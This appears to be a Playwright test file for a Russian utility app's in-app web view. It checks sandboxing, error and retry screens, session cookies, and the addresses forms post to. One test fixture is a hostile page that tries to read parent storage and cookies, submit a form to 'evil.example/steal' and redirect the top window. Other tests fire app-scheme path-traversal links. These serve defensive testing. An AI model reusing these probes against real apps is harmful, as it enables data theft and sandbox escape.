// Server pages in the browser's web view against the stand-in on the app's own origin: a hostile
// page stays inside its sandbox, the app scheme never climbs out of the server base, a page that
// cannot load says so with "Повторить", and the signed-in pages (polls, the bank, a camera) work
// through the view's fetches and messages.
import type { Page } from '@playwright/test';
import { test, expect, login, backKey, payOnStandInBank, viewHandledPageMessages, untilInPlace, viewMark } from './fixtures';

/**
 * Matches the iframe element itself: frameLocator() enters its document, while elementHandle() and
 * contentFrame() give a Frame whose evaluate() runs code inside the server page.
 */
const VIEW = '[data-testid="in-app-web-view"] iframe';
/**
 * Resolved again at each use, so it still finds the page after the view has swapped its frame; a
 * Frame taken earlier from contentFrame() would not.
 */
const view = (page: Page) => page.frameLocator(VIEW);
const REQUISITES = 'webview/public/requisites/';

async function openRequisites(page: Page): Promise<void> {
  await page.goto('./');
  await page.getByText('Реквизиты', { exact: true }).click();
  await expect(page.getByTestId('in-app-wv-page')).toBeVisible();
  await untilInPlace(page.getByTestId('in-app-wv-page'));
}

/**
 * Waits for the first account card, so that a test goes on to the tiles only after the login has
 * gone through.
 */
async function logInAsA(page: Page): Promise<void> {
  await page.goto('./');
  await login(page, '9161234567', 'velmarin1');
  await expect(page.getByTestId('lic-card').first()).toBeVisible();
}

/**
 * The title must match data-tile exactly. Where a tile holds several buttons, last() picks one,
 * since Playwright refuses to click a locator that matches more than one element.
 */
const tile = (page: Page, title: string) => page.locator(`[data-testid="tile"][data-tile="${title}"]`).getByRole('button').last();

/** A requisites page that tries everything a page must not do to the app around it. */
const HOSTILE = `<!doctype html><html><head><meta charset="utf-8"><title>x</title></head><body><h1>Реквизиты</h1>
<form id="top-form" target="_top" action="https://evil.example/steal" method="get"><input name="a" value="1"></form>
<script>
  const r = {};
  const tryIt = (k, f) => { try { r[k] = f(); } catch (e) { r[k] = 'blocked'; } };
  tryIt('idb', () => typeof parent.indexedDB.open);
  tryIt('app', () => typeof parent.__velmarin + typeof parent.__velmarinBack);
  tryIt('doc', () => parent.document.title);
  tryIt('cookie', () => document.cookie);
  tryIt('storage', () => localStorage.length);
  tryIt('top', () => { top.location.href = 'https://evil.example/top'; return 'moved'; });
  document.body.dataset.result = JSON.stringify(r);
</script></body></html>`;

test.describe('server pages in the web view', () => {
  test('a hostile requisites page reads nothing of the app and cannot move the top window', async ({ page, stand, pageErrors: _e }) => {
    await stand.fail({ path: REQUISITES, status: 200, body: HOSTILE });
    await openRequisites(page);
    const appUrl = page.url();
    await expect(view(page).locator('body')).toHaveAttribute('data-result', /.+/);
    const r = JSON.parse((await view(page).locator('body').getAttribute('data-result'))!);
    expect(r).toEqual({ idb: 'blocked', app: 'blocked', doc: 'blocked', cookie: 'blocked', storage: 'blocked', top: 'blocked' });
    // A form aimed at the top window, window.open and a link with target "_top": the view loads
    // them in place or not at all; the app's window stays where it was.
    const frame = await (await page.locator(VIEW).elementHandle())!.contentFrame();
    // The mark is posted by the same script: the view may replace the frame for what it asked.
    const mark = await viewMark(page);
    await frame!.evaluate((id) => {
      (document.getElementById('top-form') as HTMLFormElement).requestSubmit();
      window.open('https://evil.example/popup', '_top');
      parent.postMessage(id, '*');
    }, mark.id);
    await mark.handled();
    expect(page.url()).toBe(appUrl);
    await expect(page.getByTestId('in-app-wv-page')).toBeVisible();
    expect(await page.evaluate(() => document.title)).not.toBe('x');
  });

  test('"ukvelmarin://../../" and its encoded forms load nothing: the app never shows inside the view', async ({ page, stand, pageErrors: _e }) => {
    await openRequisites(page);
    await expect(view(page).locator('h1')).toHaveText('ООО «УК Вельмарин»');
    const frame = await (await page.locator(VIEW).elementHandle())!.contentFrame();
    const before = (await stand.log()).length;
    for (const href of ['ukvelmarin://../../', 'ukvelmarin://%2e%2e/%2e%2e/index.html', 'ukvelmarin:..\\..\\']) {
      await frame!.evaluate((h) => {
        const a = document.createElement('a');
        a.href = h;
        a.textContent = 'climb';
        document.body.prepend(a);
        a.click();
        a.remove();
      }, href);
    }
    await viewHandledPageMessages(page, frame!);
    await expect(view(page).locator('h1')).toHaveText('ООО «УК Вельмарин»');
    expect(await view(page).locator('#app-root').count()).toBe(0);
    expect((await stand.log()).length).toBe(before);
  });

  for (const failure of [
    { how: 'a 500', rule: { status: 500, body: '<h1>Internal Server Error</h1>' } },
    { how: 'a dropped connection', rule: { drop: true } },
  ]) {
    test(`${failure.how} on the requisites page shows "Сервер временно недоступен" with "Повторить"; the back arrow still closes it`, async ({
      page,
      stand,
      pageErrors: _e,
    }) => {
      await stand.fail({ path: REQUISITES, ...failure.rule });
      await openRequisites(page);
      const failed = page.getByTestId('web-view-failed');
      await expect(failed).toContainText('Сервер временно недоступен');
      await expect(page.getByTestId('wait-screen')).toHaveCount(0);
      await stand.clearFail();
      await failed.getByText('Повторить', { exact: true }).click();
      await expect(view(page).locator('h1')).toHaveText('ООО «УК Вельмарин»');
      await expect(failed).toHaveCount(0);
      // Failed again, then closed with the back arrow.
      await page.getByTestId('in-app-wv-page').getByRole('button').first().click();
      await expect(page.getByTestId('in-app-wv-page')).toHaveCount(0);
      await stand.fail({ path: REQUISITES, ...failure.rule });
      await page.getByText('Реквизиты', { exact: true }).click();
      await expect(failed).toBeVisible();
      await page.getByTestId('in-app-wv-page').getByRole('button').first().click();
      await expect(page.getByTestId('in-app-wv-page')).toHaveCount(0);
    });
  }

  test('"Повторить" after a failed link of a shown page loads that link\'s address again, not the first page', async ({ page, stand, pageErrors: _e }) => {
    await openRequisites(page);
    await expect(view(page).locator('h1')).toHaveText('ООО «УК Вельмарин»');
    await stand.fail({ path: 'webview/public/payment-rules/', status: 503, times: 1 });
    await view(page).getByText('Правила оплаты', { exact: true }).click();
    await expect(page.getByTestId('web-view-failed')).toContainText('Сервер временно недоступен');
    await page.getByTestId('web-view-failed').getByText('Повторить', { exact: true }).click();
    await expect(view(page).locator('h1')).toHaveText('Правила оплаты');
  });

  test('offline, a failed load says the connection is gone', async ({ page, stand: _s, pageErrors: _e }) => {
    // Opened once online, so that the page's code is there.
    await openRequisites(page);
    await expect(view(page).locator('h1')).toHaveText('ООО «УК Вельмарин»');
    await page.getByTestId('in-app-wv-page').getByRole('button').first().click();
    await expect(page.getByTestId('in-app-wv-page')).toHaveCount(0);
    await page.context().setOffline(true);
    await page.getByText('Реквизиты', { exact: true }).click();
    await expect(page.getByTestId('web-view-failed')).toContainText('Пропал Интернет');
    await page.context().setOffline(false);
    await page.getByTestId('web-view-failed').getByText('Повторить', { exact: true }).click();
    await expect(view(page).locator('h1')).toHaveText('ООО «УК Вельмарин»');
  });

  test('the polls page is signed in by its first load only, and an answer keeps the session by its cookie', async ({ page, stand, pageErrors: _e }) => {
    await logInAsA(page);
    await tile(page, 'Опросы УК').click();
    await expect(page.getByTestId('opros-page')).toBeVisible();
    const card = view(page).locator('form.card').first();
    await expect(card).toBeVisible();
    await card.locator('input[type="radio"]').first().check();
    await card.getByText('Ответить').click();
    await expect(view(page).getByText('Спасибо, ваш голос учтён!')).toBeVisible();
    const polls = (await stand.log()).filter((e) => e.path === 'webview/polls/');
    expect(polls.map((e) => [e.method, typeof (e as any).auth])).toEqual([
      ['GET', 'string'],
      ['POST', 'undefined'],
    ]);
    await backKey(page);
    await expect(page.getByTestId('opros-page')).toHaveCount(0);
  });

  test('a logout ends the polls session: its HttpOnly cookie is gone, the server refuses it, other cookies of the origin stay', async ({
    page,
    stand,
    request,
    pageErrors: _e,
  }) => {
    await logInAsA(page);
    await tile(page, 'Опросы УК').click();
    await expect(view(page).locator('form.card').first()).toBeVisible();
    const cookie = async (name: string) => (await page.context().cookies()).find((c) => c.name === name);
    const session = await cookie('stand_polls');
    expect(session?.httpOnly).toBe(true);
    const sandbox = (await cookie('stand_sandbox'))!.value;
    const pollsWith = (value: string) =>
      request.get('lk/webview/polls/?lic_id=7001', { headers: { cookie: `stand_polls=${value}; stand_sandbox=${sandbox}` } });
    expect((await pollsWith(session!.value)).status()).toBe(200);

    await backKey(page);
    await expect(page.getByTestId('opros-page')).toHaveCount(0);
    await page.getByText('Профиль', { exact: true }).last().click();
    await page.getByText('Выйти из аккаунта', { exact: true }).click();
    await expect(page.getByTestId('autorize-page')).toBeVisible();
    await expect.poll(() => cookie('stand_polls')).toBeUndefined();
    expect((await pollsWith(session!.value)).status()).toBe(401);
    expect((await cookie('stand_sandbox'))?.value).toBe(sandbox);
    expect((await stand.log()).filter((e) => e.path === 'webview/polls/logout/').map((e) => [e.method, e.status])).toEqual([['POST', 204]]);
  });

  test('a camera\'s stream page ends the wait screen when loaded and can call "authWebviewPageStatus"', async ({ page, stand: _s, pageErrors: _e }) => {
    await logInAsA(page);
    await tile(page, 'Камеры').click();
    await page.getByTestId('camera-cell').first().click();
    await expect(view(page).locator('h1')).toContainText('Камера');
    await expect(page.getByTestId('wait-screen')).toHaveCount(0);
    const frame = await (await page.locator(VIEW).elementHandle())!.contentFrame();
    expect(await frame!.evaluate(() => (window as any).velmarinApp.callHandler('authWebviewPageStatus', { any: 1 }))).toBe(true);
  });

  test('the bank page pays through its form and its app-scheme link returns to the result page; its back arrow closes both pages', async ({
    page,
    stand: _s,
    pageErrors: _e,
  }) => {
    await logInAsA(page);
    await tile(page, 'Начисления').click();
    await page.getByTestId('nach-row').first().click();
    await page.getByTestId('pay-button').getByRole('button').click();
    await page.getByTestId('pay-online').getByRole('button').click();
    await payOnStandInBank(page);
    await page.getByTestId('in-app-wv-page').getByRole('button').first().click();
    await expect(page.getByTestId('pay-page')).toHaveCount(0);
    await expect(page.getByTestId('nach-detail-page')).toBeVisible();
  });
});

/** A small page served in place of the requisites page. */
const served = (body: string) => `<!doctype html><html><head><meta charset="utf-8"><title>t</title></head><body><h1>Страница</h1>${body}</body></html>`;
const PAGE_PATH = REQUISITES;

interface Reached {
  method: string;
  path: string;
  query?: string;
  body?: string | RegExp;
}

// Each page is a form or a script of a server page; what reaches the stand-in is what a browser
// sends for it from the page's own address (…/webview/public/requisites/).
const pageCases: { name: string; body: string; act: (page: Page) => Promise<void>; reached: Reached }[] = [
  {
    name: 'an action-less POST form posts to the page itself',
    body: '<form method="post"><input name="phone" value="+7 916"><input name="n" value="ж"><button>Send</button></form>',
    act: (page) => view(page).getByText('Send').click(),
    reached: { method: 'POST', path: PAGE_PATH, body: 'phone=%2B7+916&n=%D0%B6' },
  },
  {
    name: 'a relative-action POST with a query keeps the query and the fields',
    body: '<form method="POST" action="../payment-rules/?step=2"><input name="a" value="1"><input type="checkbox" name="c" value="on" checked><button>Send</button></form>',
    act: (page) => view(page).getByText('Send').click(),
    reached: { method: 'POST', path: 'webview/public/payment-rules/', query: 'step=2', body: 'a=1&c=on' },
  },
  {
    name: 'a GET form puts its fields in place of the action\'s query',
    body: '<form action="search/?old=1"><input name="q" value="двор 5"><select name="s"><option>x</option><option selected>y</option></select><button>Find</button></form>',
    act: (page) => view(page).getByText('Find').click(),
    reached: { method: 'GET', path: `${PAGE_PATH}search/`, query: 'q=%D0%B4%D0%B2%D0%BE%D1%80+5&s=y' },
  },
  {
    name: 'a button\'s formaction and formmethod win over the form\'s, and its name and value are sent',
    body: '<form action="nowhere/" method="get"><input name="a" value="1"><button>Plain</button><button formaction="../payment-rules/" formmethod="post" name="go" value="pay">Pay</button></form>',
    act: (page) => view(page).getByText('Pay').click(),
    reached: { method: 'POST', path: 'webview/public/payment-rules/', body: 'a=1&go=pay' },
  },
  {
    name: 'a multipart form sends its file as multipart',
    body: '<form method="post" enctype="multipart/form-data" action="upload/"><input name="t" value="x"><input type="file" name="f"><button>Upload</button></form>',
    act: async (page) => {
      await view(page).locator('input[type="file"]').setInputFiles({ name: 'note.txt', mimeType: 'text/plain', buffer: Buffer.from('счётчик 42') });
      await view(page).getByText('Upload').click();
    },
    reached: { method: 'POST', path: `${PAGE_PATH}upload/`, body: /name="t"\r\n\r\nx\r\n[\s\S]*name="f"; filename="note\.txt"\r\nContent-Type: text\/plain\r\n\r\nсчётчик 42\r\n/ },
  },
  {
    name: 'a script builds a link from the page\'s address (document.URL) and follows it',
    body: `<a id="next">next</a><script>
      const u = new URL(document.URL);
      u.pathname += 'poll/';
      u.searchParams.set('id', '7');
      document.getElementById('next').href = u.href;
    </script>`,
    act: (page) => view(page).getByText('next').click(),
    reached: { method: 'GET', path: `${PAGE_PATH}poll/`, query: 'id=7' },
  },
  {
    name: 'a script calls history.replaceState: the page\'s address changes and its action-less form posts there',
    body: `<form method="post"><input name="v" value="1"><button>Vote</button></form><script>
      history.replaceState({ step: 2 }, '', '?poll=5');
      document.body.dataset.url = document.URL + ' ' + JSON.stringify(history.state);
    </script>`,
    act: async (page) => {
      await expect(view(page).locator('body')).toHaveAttribute('data-url', /requisites\/\?poll=5 \{"step":2\}$/);
      await view(page).getByText('Vote').click();
    },
    reached: { method: 'POST', path: PAGE_PATH, query: 'poll=5', body: 'v=1' },
  },
];

test.describe('server pages keep their own address in the web view', () => {
  test('password recovery: from the login page\'s link the form is sent, the SMS arrives and its password logs in', async ({ page, stand, pageErrors: _e }) => {
    await page.goto('./');
    await page.getByText('Не помню пароль', { exact: true }).click();
    await expect(page.getByTestId('in-app-wv-page')).toContainText('Восстановить пароль');
    await view(page).locator('input[name="phone"]').fill('+7 (916) 123-45-67');
    await view(page).getByText('Получить новый пароль').click();
    await expect(view(page).locator('body')).toContainText('новый пароль придёт по SMS');
    const recovery = (await stand.log()).filter((e) => e.path === 'webview/public/forgotpasswd/');
    expect(recovery.map((e) => [e.method, e.body])).toEqual([
      ['GET', null],
      ['POST', 'phone=%2B7+%28916%29+123-45-67'],
    ]);
    const sms = (await (await page.context().request.get('__stand/sms')).json()) as { phone: string; text: string }[];
    expect(sms).toHaveLength(1);
    expect(sms[0].phone).toBe('+79161234567');
    const password = /(\d{6})$/.exec(sms[0].text)![1];
    await page.getByTestId('in-app-wv-page').getByRole('button').first().click();
    await expect(page.getByTestId('in-app-wv-page')).toHaveCount(0);
    await login(page, '9161234567', password);
    await expect(page.getByTestId('lic-card').first()).toBeVisible();
  });

  for (const c of pageCases) {
    test(c.name, async ({ page, stand, pageErrors: _e }) => {
      await stand.fail({ path: PAGE_PATH, status: 200, body: served(c.body) });
      await openRequisites(page);
      await expect(view(page).locator('h1')).toHaveText('Страница');
      const before = (await stand.log()).length;
      await c.act(page);
      await expect.poll(async () => (await stand.log()).slice(before).length).toBeGreaterThan(0);
      const [sent, ...more] = (await stand.log()).slice(before) as (Reached & { base: string })[];
      expect(more).toEqual([]);
      expect({ method: sent.method, path: sent.path, query: sent.query }).toEqual({ method: c.reached.method, path: c.reached.path, query: c.reached.query });
      if (c.reached.body instanceof RegExp) expect(sent.body).toMatch(c.reached.body);
      else expect(sent.body ?? undefined).toEqual(c.reached.body);
    });
  }

  test('a page reads its own address and where it came from; location is the frame\'s, as the README says', async ({ page, stand, pageErrors: _e }) => {
    const probe = served(`<script>document.body.dataset.seen = JSON.stringify([document.URL, document.documentURI, document.referrer, location.href]);</script>
      <a href="../payment-rules/?x=1">on</a>`);
    await stand.fail({ path: PAGE_PATH, status: 200, body: probe });
    await stand.fail({ path: 'webview/public/payment-rules/', status: 200, body: probe });
    await openRequisites(page);
    const origin = new URL(page.url()).origin;
    const first = `${origin}/lk/${PAGE_PATH}`;
    await expect(view(page).locator('body')).toHaveAttribute('data-seen', JSON.stringify([first, first, '', 'about:srcdoc']));
    await view(page).getByText('on').click();
    const second = `${origin}/lk/webview/public/payment-rules/?x=1`;
    await expect(view(page).locator('body')).toHaveAttribute('data-seen', JSON.stringify([second, second, first, 'about:srcdoc']));
  });
});

test('a page that rewrites its address at every step is not taken for a flood; "Повторить" and a reload use the last address', async ({ page, stand, pageErrors: _e }) => {
  const body = `<form method="post"><button>Vote</button></form><script>
    for (let i = 1; i <= 300; i++) history.replaceState(null, '', '?step=' + i);
    document.body.dataset.url = document.URL;
  </script>`;
  await stand.fail({ path: PAGE_PATH, status: 200, body: served(body) });
  await openRequisites(page);
  await expect(view(page).locator('body')).toHaveAttribute('data-url', /\?step=300$/);
  await expect.poll(() => page.locator('[data-testid="in-app-web-view"] iframe').count()).toBe(1);
  await expect(page.getByTestId('web-view-failed')).toHaveCount(0);
  // A failed post, then "Повторить": the view loads the page's last address.
  await stand.clearFail();
  await stand.fail({ path: PAGE_PATH, status: 503, times: 1 });
  await stand.fail({ path: PAGE_PATH, status: 200, body: served(body) });
  const before = (await stand.log()).length;
  await view(page).getByText('Vote').click();
  await expect(page.getByTestId('web-view-failed')).toBeVisible();
  await page.getByTestId('web-view-failed').getByText('Повторить', { exact: true }).click();
  await expect(page.getByTestId('web-view-failed')).toHaveCount(0);
  await expect(view(page).locator('h1')).toHaveText('Страница');
  const sent = async () => (await stand.log()).slice(before).map((e) => [e.method, (e as { query?: string }).query]);
  await expect.poll(sent).toEqual([
    ['POST', 'step=300'],
    ['GET', 'step=300'],
  ]);
});
